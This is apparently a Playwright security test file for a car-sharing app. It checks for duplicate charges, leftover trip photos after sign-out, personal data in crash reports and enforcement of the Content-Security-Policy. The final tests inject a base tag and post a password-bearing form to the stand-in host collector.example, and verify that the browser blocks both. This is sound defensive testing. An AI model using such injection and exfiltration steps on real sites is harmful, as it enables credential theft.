import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { BookingDetail, BookingsTab } from './pages/BookingsTab';
import { AddOnsPage, BookingStepPage } from './pages/BookingFlowPages';
import { CarList, sentTo } from './pages/HomeSearch';
import { TAB } from './pages/MainMenu';
import { StartTripPages } from './pages/StartTripPages';
import { ALICIA, crashReports, indexedDbEntries, MARCUS, serviceToken, STAND_IN, standInControl } from './support';

/**
 * What an adversarial member (or a quick thumb) could get out of the app: a second charge from one
 * tap, a kept photo read by the next member, member data in a crash report.
 */

test('two presses of "Extend Trip" in one task extend and charge once, with one success dialog', async ({ signedIn: app, page }) => {
  await app.menu.tab(TAB.bookings).click();
  const bookings = new BookingsTab(page);
  await expect(bookings.root).toBeVisible();
  // Read from the same row that is opened next, so the request count at the end looks at this
  // booking's address.
  const id = await bookings.activeIdAt(0);
  await bookings.open(0);
  const detail = new BookingDetail(page);
  await detail.shows('Current Booking');
  await detail.extend.click();
  await detail.chooseExtension('2 hours');
  await expect(detail.extendSubmit).toHaveText('Extend Trip');
  // Both presses land before anything is drawn in between, as a double tap on a slow phone does.
  await detail.extendSubmit.evaluate((button: HTMLElement) => {
    // click() runs the handlers at once, and both calls sit in one script, so no network answer,
    // timer or redraw can come between them. The app must already refuse the second press when the
    // first handler returns.
    button.click();
    button.click();
  });
  await expect(page.getByText('Booking successfully extended until', { exact: false })).toBeVisible();
  await expect(page.getByText('Booking successfully extended until', { exact: false })).toHaveCount(1);
  expect(await sentTo(`/bookings/${id}/extend`)).toHaveLength(1);
});

/** Every key the page keeps in IndexedDB, as "<database>/<store>/<key>". */
async function storedKeys(page: Page): Promise<string[]> {
  return (await indexedDbEntries(page)).map((e) => e.where);
}

/**
 * Keys have the form database/store/key, so the slashes on both sides match the store name itself,
 * whatever the database is called.
 */
const takes = (keys: string[]) => keys.filter((k) => k.includes('/trip-photos/'));

test('a photo kept for upload is gone after sign-out, and the next member signed in finds none', async ({ app, page }) => {
  // The id is asked of the service directly with the member's own token. It must be the booking
  // opened from the list further down, because both the cut upload and the expected storage key
  // are built from it.
  const current = await fetch(`${STAND_IN}bookings/current`, { headers: { 'X-API-TOKEN': await serviceToken(ALICIA) } });
  const id = ((await current.json()) as { upcoming: { id: number }[] }).upcoming[0]!.id;
  await app.shell.markOpenedBefore();
  // An init script runs in each new document before the page's scripts, so the flag is in place at
  // the first open and again after the reload.
  await page.addInitScript(() => localStorage.setItem('kestovan:fakeCamera', 'true'));
  await app.shell.open();
  await app.signIn(ALICIA);
  await app.menu.tab(TAB.bookings).click();
  const bookings = new BookingsTab(page);
  await expect(bookings.root).toBeVisible();
  await bookings.open(1);
  const detail = new BookingDetail(page);
  await expect(detail.main).toHaveText('Start Trip');
  await detail.main.click();
  const trip = new StartTripPages(page);
  await expect(trip.exterior.root).toBeVisible();
  await trip.exterior.confirm.click();
  await expect(trip.photos.root).toBeVisible();

  // The upload is cut: the take stays in the vault, to be sent again.
  await standInControl(`__stand-in/trip/${id}/cut-upload`, { times: 1 });
  await trip.slot('back').click();
  await expect(app.noConnection.root).toBeVisible();
  // The key names the member, the booking and the side, so this exact match shows that one take is
  // kept and whose it is. It is polled because the write to IndexedDB is asynchronous.
  await expect.poll(async () => takes(await storedKeys(page))).toEqual([`kestovan-private/trip-photos/member-1042/booking-${id}-Start/back`]);

  // The app is opened again and the member signs out.
  await page.reload();
  await app.menu.openWallet();
  await expect(app.wallet.balance).toHaveText(ALICIA.balance);
  await app.signOutFromWallet();
  // The reload emptied the page's memory, so by now the take was known only to storage, and
  // sign-out had to find and remove it there.
  expect(takes(await storedKeys(page))).toEqual([]);

  await app.signIn(MARCUS);
  expect(takes(await storedKeys(page))).toEqual([]);
});

test("a crash report holds none of the signed-in member's identity number, birth date or phone", async ({ signedIn: app, page, pageGuard }) => {
  await expect(app.menu.root).toBeVisible();
  // The birth date and the phone appear in several spellings, because masking one form, such as
  // 1988-04-12, says nothing about another, such as 12 Apr 1988.
  const values = ['S8812345D', '1988-04-12', '12/04/1988', '12 Apr 1988', '+6591234567', '91234567', '9123 4567'];
  const text = `e2e-member licence check failed for S8812345D (born 1988-04-12, 12/04/1988, 12 Apr 1988), phone +6591234567 / 9123 4567`;
  // Keeps only reports whose exception text starts with this test's own prefix, so a report from
  // elsewhere can neither satisfy nor fail the checks.
  const mine = async () => (await crashReports()).filter((r) => r.exceptions.some((e) => e.value?.startsWith('e2e-member')));
  pageGuard.expectPageError(/^e2e-member/);
  pageGuard.expectConsoleError(/e2e-member/);
  await page.evaluate((message) => {
    // Thrown from a timer, the error is uncaught in the page and takes the app's normal reporting
    // path. Thrown directly, it would reject the evaluate call and fail the test instead.
    setTimeout(() => {
      throw new Error(message);
    }, 0);
  }, text);
  await expect.poll(async () => (await mine()).length).toBeGreaterThan(0);
  const sent = JSON.stringify(await mine());
  expect(values.filter((v) => sent.includes(v))).toEqual([]);
  // The absence check alone would also pass for a report with its message dropped. This shows that
  // the text was sent, with the identity number replaced by stars.
  expect(sent).toContain('e2e-member licence check failed for *****');
});

declare global {
  // Optional, because the list exists only in pages where a test installed the init script that
  // creates it.
  interface Window {
    cspViolations?: string[];
  }
}

test('the page runs under its Content-Security-Policy, and sign-in, the map, the cars, a booking flow, bookings, a card top-up and sign-out break none of it', async ({
  app,
  page,
  pageGuard,
}) => {
  // The listener must be there before the first resource loads, or early violations would go
  // unrecorded. It listens in the capture phase, ahead of handlers further down the tree. Each new
  // document starts with an empty list.
  await page.addInitScript(() => {
    window.cspViolations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.cspViolations!.push(`${e.effectiveDirective} ${e.blockedURI}`), true);
  });
  const violations = () => page.evaluate(() => window.cspViolations ?? []);
  await app.shell.markOpenedBefore();
  // Started before the app opens, since opening it is what fetches the document whose header is
  // checked below.
  const answer = page.waitForResponse((r) => r.request().resourceType() === 'document');
  await app.shell.open();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const service = new URL(STAND_IN).origin;
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain(`connect-src 'self' blob: data: ${service}`);
  // Pictures, videos and frames come from the origins the build names, not from any https host.
  for (const directive of ['img-src', 'media-src', 'frame-src']) expect(policy).toMatch(new RegExp(`${directive} 'self' [^;]*${service}`));
  // Refuses the bare scheme, which would admit any https host: "https:" followed by a space, a
  // semicolon or the end. A named origin passes, because a slash follows its colon.
  expect(policy).not.toMatch(/ https:( |;|$)/);
  expect(policy).toContain(`base-uri 'self' ${service}`);
  expect(policy).toContain("form-action 'self'");
  // A meta policy cannot say who may frame the page; the server's header does.
  expect(policy).not.toContain('frame-ancestors');
  expect((await answer).headers()['content-security-policy']).toBe("frame-ancestors 'self'");

  await app.signIn(ALICIA);
  await app.home.showsStations();
  await app.home.viewToggle.click();
  await new CarList(page).bookable().bookNow.click();
  const step1 = new BookingStepPage(page);
  await step1.priced();
  await step1.next.click();
  const addOns = new AddOnsPage(page);
  await expect(addOns.root).toBeVisible();
  await addOns.settled();
  await app.shell.pressBack();
  await expect(step1.root).toBeVisible();
  await app.shell.pressBack();
  await expect(step1.root).toBeHidden();
  await app.menu.tab(TAB.bookings).click();
  const bookings = new BookingsTab(page);
  await expect(bookings.activeItems.first()).toBeVisible();
  await bookings.open(0);
  await new BookingDetail(page).shows('Current Booking');
  await app.shell.pressBack();

  await app.menu.openWallet();
  await app.wallet.openTopUp();
  const card = await app.topUp.pickFixed('50');
  await card.typeNewCard('alicia tan', '4242424242424242');
  await card.pay.click();
  await expect(app.dialog.content).toHaveText('Payment was successful!');
  await app.dialog.right.click();
  await app.topUp.close();
  await app.signOutFromWallet();
  expect(await violations()).toEqual([]);

  // The policy is in force: a script the page did not ship is refused.
  pageGuard.expectConsoleError(/^Executing inline script violates the following Content Security Policy directive/);
  await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.injected = true;';
    document.head.append(s);
  });
  // The browser reports the specific directive, script-src-elem, although the policy states
  // script-src, and gives "inline" in place of an address. The list was empty just before, so this
  // one entry comes from the injected script.
  await expect.poll(violations).toEqual(['script-src-elem inline']);
  expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
});

test('an injected base address and a form sent to another site are refused', async ({ app, page, pageGuard }) => {
  await page.addInitScript(() => {
    window.cspViolations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.cspViolations!.push(`${e.effectiveDirective} ${e.blockedURI}`), true);
  });
  // A refused base address is reported each time the page resolves an address against it.
  const violations = () => page.evaluate(() => [...new Set(window.cspViolations ?? [])]);
  const elsewhere: string[] = [];
  // Any request to the other site would be noted and answered here, so the test needs no network
  // and the empty list at the end has a meaning.
  await page.route('https://collector.example/**', (route) => {
    elsewhere.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await app.shell.markOpenedBefore();
  await app.shell.open();
  await expect(app.carousel.root).toBeVisible();
  const ownBase = await page.evaluate(() => document.baseURI);

  pageGuard.expectConsoleError(/violates the following Content Security Policy directive: "base-uri 'self' /);
  await page.evaluate(() => {
    const base = document.createElement('base');
    base.href = 'https://collector.example/app/';
    // Put first in the head because the first base element with an address is the one a document
    // uses; placed later, it could be ignored for that reason alone.
    document.head.prepend(base);
  });
  await expect.poll(violations).toEqual(['base-uri https://collector.example/app/']);
  expect(await page.evaluate(() => document.baseURI)).toBe(ownBase);

  pageGuard.expectConsoleError(/violates the following Content Security Policy directive: "form-action 'self'"/);
  await page.evaluate(() => {
    const form = document.createElement('form');
    form.action = 'https://collector.example/collect';
    form.method = 'post';
    const field = document.createElement('input');
    field.name = 'password';
    field.value = 'Kestovan#2024';
    form.append(field);
    document.body.append(form);
    // submit() called from script fires no submit event and skips validation, so no handler of the
    // page can stop it and the policy has to.
    form.submit();
  });
  // A Set keeps the order of first appearance, so the base address comes first, however often it
  // was reported, and the form second.
  await expect.poll(violations).toEqual(['base-uri https://collector.example/app/', 'form-action https://collector.example/collect']);
  // The browser stops the navigation where it began: nothing reaches the other site.
  expect(new URL(page.url()).origin).toBe(new URL(ownBase).origin);
  expect(elsewhere).toEqual([]);
});
